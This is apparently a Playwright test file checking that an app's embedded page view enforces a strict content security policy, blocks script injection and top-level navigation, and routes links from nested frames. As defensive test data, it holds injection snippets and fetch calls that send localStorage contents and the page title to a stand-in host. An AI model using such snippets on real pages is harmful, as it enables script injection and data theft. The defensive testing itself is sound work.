import { type Frame } from "@playwright/test";
import { test, expect } from "./support/test";
import type { TrelvikApp } from "./support/app";
import { FIRST_PAGE } from "./support/app";
import {
  CustomPageDriver,
  FIRST_TITLE,
  SECOND_PAGE,
  SECOND_TITLE,
  recordLaunches,
} from "./support/customPage";

const FIRST_INDEX = `downloaded_assets/${FIRST_PAGE}/index.html`;
const FIRST_SPECS = `downloaded_assets/${FIRST_PAGE}/specs.html`;
const ELSEWHERE = "https://elsewhere.example.com";

interface Hostile {
  ran?: boolean;
  violations?: string[];
}

/** Opens the first page and watches its document for refusals of its policy. */
async function openWatchedPage(app: TrelvikApp) {
  const driver = new CustomPageDriver(app);
  await driver.openFirstPage();
  await driver.markDocument();
  const historyAtPage = await driver.historyLength();
  const element = await app.webViewFrame.elementHandle();
  const frame = (await element.contentFrame()) as Frame;
  await frame.evaluate(() => {
    const win = window as Window & Hostile;
    win.violations = [];
    document.addEventListener("securitypolicyviolation", (event) => {
      win.violations?.push(event.effectiveDirective);
    });
  });
  const outcome = () =>
    frame.evaluate(() => {
      const win = window as Window & Hostile;
      return { ran: win.ran === true, violations: [...(win.violations ?? [])] };
    });
  return { app, driver, frame, historyAtPage, outcome };
}

test.describe("a page document's policy", () => {
  test("is the document's first element that loads anything, and allows no other host", async ({
    app,
  }) => {
    const { frame } = await openWatchedPage(app);
    const head = await frame.evaluate(() =>
      [...document.head.children].map((element) =>
        element.getAttribute("http-equiv") === "Content-Security-Policy"
          ? `policy ${element.getAttribute("content")}`
          : element.localName,
      ),
    );
    expect(head.slice(0, 2)).toEqual(["meta", expect.stringMatching(/^policy default-src 'none'/)]);
    expect(head.join(" ")).not.toMatch(/https?:|unsafe-|\*/);
  });

  const injected: [string, string, string][] = [
    [
      "an inline script",
      "script-src-elem",
      `const s = document.createElement("script"); s.textContent = "window.ran = true";
       document.body.append(s);`,
    ],
    [
      "a script from another host",
      "script-src-elem",
      `const s = document.createElement("script"); s.src = "${ELSEWHERE}/x.js";
       document.body.append(s);`,
    ],
    [
      "eval",
      "script-src",
      // From a task of the page's own: the test's own evaluation is exempt from the policy.
      `setTimeout(() => { try { eval("window.ran = true"); } catch {} }, 0);`,
    ],
    ["a timer given as text", "script-src", `setTimeout("window.ran = true", 0);`],
    [
      "an inline handler",
      "script-src-attr",
      `document.body.insertAdjacentHTML("afterbegin", '<img src="file_1676771556652.jpg" onload="window.ran = true">');`,
    ],
    [
      "a javascript: link",
      "script-src-elem",
      `document.body.insertAdjacentHTML("afterbegin", '<a id="run" href="javascript:window.ran = true">Run</a>');
       document.getElementById("run").click();`,
    ],
    [
      "a fetch to another host",
      "connect-src",
      `fetch("${ELSEWHERE}/?d=" + document.title).catch(() => {});`,
    ],
    [
      "a picture from another host",
      "img-src",
      `const i = new Image(); i.src = "${ELSEWHERE}/p.png"; document.body.append(i);`,
    ],
    [
      "a stylesheet from another host",
      "style-src-elem",
      `const l = document.createElement("link"); l.rel = "stylesheet"; l.href = "${ELSEWHERE}/s.css";
       document.head.append(l);`,
    ],
  ];
  for (const [what, directive, script] of injected) {
    test(`refuses ${what} put into the document`, async ({ context, app }) => {
      const reached: string[] = [];
      await context.route(`${ELSEWHERE}/**`, (route) => {
        reached.push(route.request().url());
        return route.fulfill({ status: 200, body: "window.ran = true" });
      });
      const { driver, outcome } = await openWatchedPage(app);
      await driver.inDocument(script);
      await expect.poll(async () => (await outcome()).violations).toContain(directive);
      expect((await outcome()).ran).toBe(false);
      expect(reached).toEqual([]);
      await driver.expectDocument(FIRST_INDEX);
    });
  }

  test("keeps the page's own pictures and styles", async ({ app }) => {
    const { frame, outcome } = await openWatchedPage(app);
    const look = await frame.evaluate(() => {
      const picture = document.querySelector<HTMLImageElement>("img.picture");
      return {
        loaded: picture !== null && picture.complete && picture.naturalWidth > 0,
        styled: getComputedStyle(document.body).marginTop,
      };
    });
    expect(look).toEqual({ loaded: true, styled: "0px" });
    expect((await outcome()).violations).toEqual([]);
  });
});

test.describe("a page script cannot move or change the app", () => {
  const moves: [string, string][] = [
    ["top.location", `top.location = "${ELSEWHERE}/top";`],
    ["parent.location.assign", `parent.location.assign("${ELSEWHERE}/parent");`],
    ["top.location.replace", `top.location.replace("${ELSEWHERE}/replace");`],
  ];
  for (const [what, script] of moves) {
    test(`${what} leaves the app on the page`, async ({ page, context, app }) => {
      const reached: string[] = [];
      await context.route(`${ELSEWHERE}/**`, (route) => {
        reached.push(route.request().url());
        return route.fulfill({ status: 200, contentType: "text/html", body: "<h1>Elsewhere</h1>" });
      });
      const { driver, historyAtPage } = await openWatchedPage(app);
      const appUrl = page.url();
      await driver.inDocument(`try { ${script} } catch {}`);
      // The page's own next move shows the view is still the one in charge.
      await driver.tapLink("specs-relative");
      await driver.expectDocument(FIRST_SPECS);
      expect(page.url()).toBe(appUrl);
      expect(reached).toEqual([]);
      await expect(app.webViewPage.getByRole("heading", { level: 1 })).toHaveText(FIRST_TITLE);
      expect(await driver.historyLength()).toBe(historyAtPage);
    });
  }
});

test("a page script cannot send the app's data elsewhere through the app's window", async ({
  context,
  app,
}) => {
  const reached: string[] = [];
  await context.route(`${ELSEWHERE}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ status: 200, body: "ok" });
  });
  const { driver } = await openWatchedPage(app);
  await driver.inDocument(
    `setTimeout(() => {
       parent.fetch("${ELSEWHERE}/?d=" + encodeURIComponent(JSON.stringify(parent.localStorage)))
         .then(() => { window.sent = "yes"; }, () => { window.sent = "refused"; });
     }, 0);`,
  );
  await driver.waitForDocument(() => (window as Window & { sent?: string }).sent !== undefined);
  const sent = await driver.app.webViewFrame.evaluate(
    (f) => ((f as HTMLIFrameElement).contentWindow as Window & { sent?: string }).sent,
  );
  expect(sent).toBe("refused");
  expect(reached).toEqual([]);
});

test.describe("links inside embedded frames", () => {
  const SRCDOC_LINKS =
    '<a id="mail" href="mailto:team@example.com">Mail</a>' +
    '<a id="web" href="https://mods.example.com/setra">Web</a>' +
    `<a id="page" href="quilletv3://${SECOND_PAGE}">Next page</a>` +
    '<a id="sibling" href="specs.html">Specs</a>';

  /** Puts a srcdoc frame holding `html` into the page, `depth` frames deep. */
  const embed = (html: string, depth: number) => {
    let markup = html;
    for (let level = depth; level >= 1; level -= 1) {
      const escaped = markup.replace(/&/g, "&amp;").replace(/"/g, "&quot;");
      markup = `<iframe id="inner-${level}" srcdoc="${escaped}"></iframe>`;
    }
    return `document.body.insertAdjacentHTML("afterbegin", ${JSON.stringify(markup)});`;
  };

  for (const depth of [1, 3]) {
    test(`a link ${depth} frame(s) deep reaches the launcher, and the page stays`, async ({
      page,
      app,
    }) => {
      const { driver, historyAtPage } = await openWatchedPage(app);
      const launches = await recordLaunches(page);
      await driver.inDocument(embed(SRCDOC_LINKS, depth));
      let inner = driver.frame;
      for (let level = 1; level <= depth; level += 1) {
        inner = inner.frameLocator(`#inner-${level}`);
      }
      await inner.locator("#mail").click();
      await expect.poll(launches).toEqual(["mailto:team@example.com"]);
      await inner.locator("#web").click();
      await expect
        .poll(launches)
        .toEqual(["mailto:team@example.com", "https://mods.example.com/setra"]);
      await driver.expectDocument(FIRST_INDEX);
      expect(await driver.documentIsMarked()).toBe(true);
      expect(await driver.historyLength()).toBe(historyAtPage);
    });
  }

  test("an internal link in an embedded frame opens the activity", async ({ app }) => {
    const { driver } = await openWatchedPage(app);
    await driver.inDocument(embed(SRCDOC_LINKS, 2));
    await driver.frame.frameLocator("#inner-1").frameLocator("#inner-2").locator("#page").click();
    await expect(app.webViewPage.getByRole("heading", { level: 1 })).toHaveText(SECOND_TITLE);
  });

  test("a frame's new document is watched too: a link after it moved reaches the launcher", async ({
    page,
    app,
  }) => {
    const { driver } = await openWatchedPage(app);
    const launches = await recordLaunches(page);
    await driver.inDocument(embed('<a id="go" href="specs.html">Specs</a>', 1));
    const inner = driver.frame.frameLocator("#inner-1");
    await inner.locator("#go").click();
    // The sibling document loads inside the embedded frame; the page itself stays.
    await expect(inner.locator("#back-to-index")).toBeVisible();
    await driver.expectDocument(FIRST_INDEX);
    await inner.locator("#back-to-index").click();
    await expect(inner.locator("#mail")).toBeVisible();
    await inner.locator("#mail").click();
    await expect.poll(launches).toEqual([expect.stringMatching(/^mailto:support@example\.com/)]);
    await driver.expectDocument(FIRST_INDEX);
  });
});
